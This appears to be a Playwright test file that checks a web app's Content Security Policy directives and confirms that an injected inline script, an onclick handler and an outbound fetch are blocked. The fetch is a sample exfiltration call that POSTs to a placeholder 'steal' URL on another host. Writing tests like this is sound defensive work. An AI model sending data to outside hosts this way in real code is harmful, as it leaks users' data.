import { test, expect } from './fixtures';

// The checks below provoke violations on purpose and watch for them themselves.
// (One pattern: Playwright would read a second RegExp as the fixture's options.)
test.use({ allowConsole: [/Content Security Policy|security policy violation/] });

test('the page runs under a policy built from the settings: own scripts only, own back office only', async ({
  app,
  page,
}) => {
  await app.open();
  await expect(page.getByRole('button', { name: 'SE CONNECTER' })).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = new Map(
    (policy ?? '').split(';').map((d) => {
      const [name = '', ...sources] = d.trim().split(/\s+/);
      return [name, sources] as const;
    }),
  );
  const backOffice = new URL(app.baseUrl).origin;
  // The second is the app's own origin in the iOS web view.
  expect(directives.get('script-src')).toEqual(["'self'", 'capacitor://localhost']);
  expect(directives.get('connect-src')).toContain(backOffice);
  expect(directives.get('img-src')).toEqual(expect.arrayContaining(["'self'", backOffice, 'data:']));

  const outcome = await page.evaluate(async () => {
    const seen: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
    const marks = window as unknown as { __ran?: string[] };
    marks.__ran = [];
    const script = document.createElement('script');
    script.textContent = "window.__ran.push('script')";
    document.body.append(script);
    const button = document.createElement('button');
    button.setAttribute('onclick', "window.__ran.push('onclick')");
    document.body.append(button);
    button.click();
    let fetched = 'sent';
    try {
      await fetch('http://other-host.invalid/steal', { method: 'POST', body: 'x' });
    } catch {
      fetched = 'refused';
    }
    await new Promise((r) => setTimeout(r, 100));
    return { ran: marks.__ran, seen, fetched };
  });
  expect(outcome.ran).toEqual([]);
  expect(outcome.fetched).toBe('refused');
  expect(outcome.seen).toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']));
});
